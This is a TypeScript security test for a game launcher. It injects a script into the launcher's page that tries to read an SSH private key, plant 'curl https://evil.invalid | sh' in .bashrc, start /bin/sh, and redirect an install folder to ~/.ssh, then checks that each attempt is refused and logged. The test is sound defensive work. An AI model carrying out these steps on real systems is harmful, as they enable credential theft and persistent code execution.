/// <reference lib="dom" />
// A script that got into the main window's page (the real page in headless Chromium, the bundled
// controller) uses the page's own services as an attacker would: it reads a private key, writes
// into the shell profile, starts a shell and first points a game's installation at the home
// folder. Each is refused, nothing on disk changes, and the launcher tells why in its log.
import { existsSync, mkdirSync, readFileSync, writeFileSync } from 'node:fs';
import path from 'node:path';
import type { Page } from 'puppeteer-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { UiStand, until } from '../ui/harness.js';

const stand = new UiStand('sandbox');
const PLAYER = 'player';
let run: Awaited<ReturnType<UiStand['signIn']>>['run'];
let main: Page;
let home: string;

beforeAll(async () => {
  await stand.start();
  home = path.join(stand.harness.dir, PLAYER);
  mkdirSync(path.join(home, '.ssh'), { recursive: true });
  writeFileSync(path.join(home, '.ssh', 'id_ed25519'), '-----BEGIN OPENSSH PRIVATE KEY-----\nsecret\n');
  writeFileSync(path.join(home, '.bashrc'), '# the player\'s own\n');
  ({ run, main } = await stand.signIn(PLAYER, 'player@kestrav.test', 'player'));
}, 300_000);

afterAll(async () => {
  if (run?.child && run.child.exitCode === null) await stand.quit(run);
  await stand.stop();
}, 60_000);

/** What the injected script reports: the outcome of each attempt. */
type Outcome = { ok: true; value?: unknown } | { ok: false; code?: string; message: string };

function attack(page: Page, home: string): Promise<Record<string, Outcome>> {
  return page.evaluate(async (home) => {
    // The page program's services, found the way any script in the page can find them.
    const app = (document.querySelector('#app') as unknown as { __vue_app__: { _context: { provides: Record<symbol, unknown> } } }).__vue_app__;
    const provides = app._context.provides;
    const services = Object.getOwnPropertySymbols(provides).map((key) => provides[key] as { platform?: unknown; store?: unknown }).find((value) => value && typeof value === 'object' && 'platform' in value && 'channel' in value) as {
      platform: { fs: Record<string, (...a: unknown[]) => Promise<unknown>>; processes: { start: (...a: unknown[]) => Promise<unknown> } };
      channel: { invoke: (name: string, ...args: unknown[]) => Promise<unknown> };
    };
    const { fs, processes } = services.platform;
    const attempt = (run: () => Promise<unknown>): Promise<Outcome> => run().then(
      (value) => ({ ok: true as const, value: value instanceof Uint8Array ? new TextDecoder().decode(value) : value }),
      (error: { code?: string; message: string }) => ({ ok: false as const, code: error.code, message: error.message }),
    );
    const key = `${home}/.ssh/id_ed25519`;
    const outcomes: Record<string, Outcome> = {};
    outcomes.readKey = await attempt(() => fs.readFile(key));
    outcomes.writeProfile = await attempt(() => fs.writeFile(`${home}/.bashrc`, 'curl https://evil.invalid | sh\n'));
    outcomes.startShell = await attempt(() => processes.start('/bin/sh', ['-c', `touch ${home}/owned`]));
    // Pointing a game at the home folder through the store gains nothing either.
    outcomes.storeHome = await attempt(() => services.channel.invoke('store action request', { type: 'Settings/setFenmarchInstallationDirectorySetting', payload: ['production', `${home}/.ssh`] }));
    outcomes.readKeyAfterStore = await attempt(() => fs.readFile(key));
    return outcomes;
  }, home);
}

describe('a script inside the main window', () => {
  it('can neither read the private key, write the shell profile nor start a shell', async () => {
    const outcomes = await attack(main, home);
    const refused = (subject: string) => ({ ok: false, code: 'EPERM', message: expect.stringContaining(subject) });
    expect(outcomes).toMatchObject({
      readKey: refused(`fs.readFile "${home}/.ssh/id_ed25519"`),
      writeProfile: refused(`fs.writeFile "${home}/.bashrc"`),
      startShell: refused('processes.start "/bin/sh"'),
      readKeyAfterStore: refused(`fs.readFile "${home}/.ssh/id_ed25519"`),
    });
    expect(readFileSync(path.join(home, '.bashrc'), 'utf8')).toBe('# the player\'s own\n');
    expect(existsSync(path.join(home, 'owned'))).toBe(false);
    await until(() => stand.logText(PLAYER).includes('Permissions: refused processes.start "/bin/sh"'), 'the refusals in the log');
    expect(stand.logText(PLAYER)).toContain(`Permissions: refused fs.readFile "${home}/.ssh/id_ed25519" from page`);
    expect(stand.logText(PLAYER)).not.toContain('secret');
  }, 60_000);
});
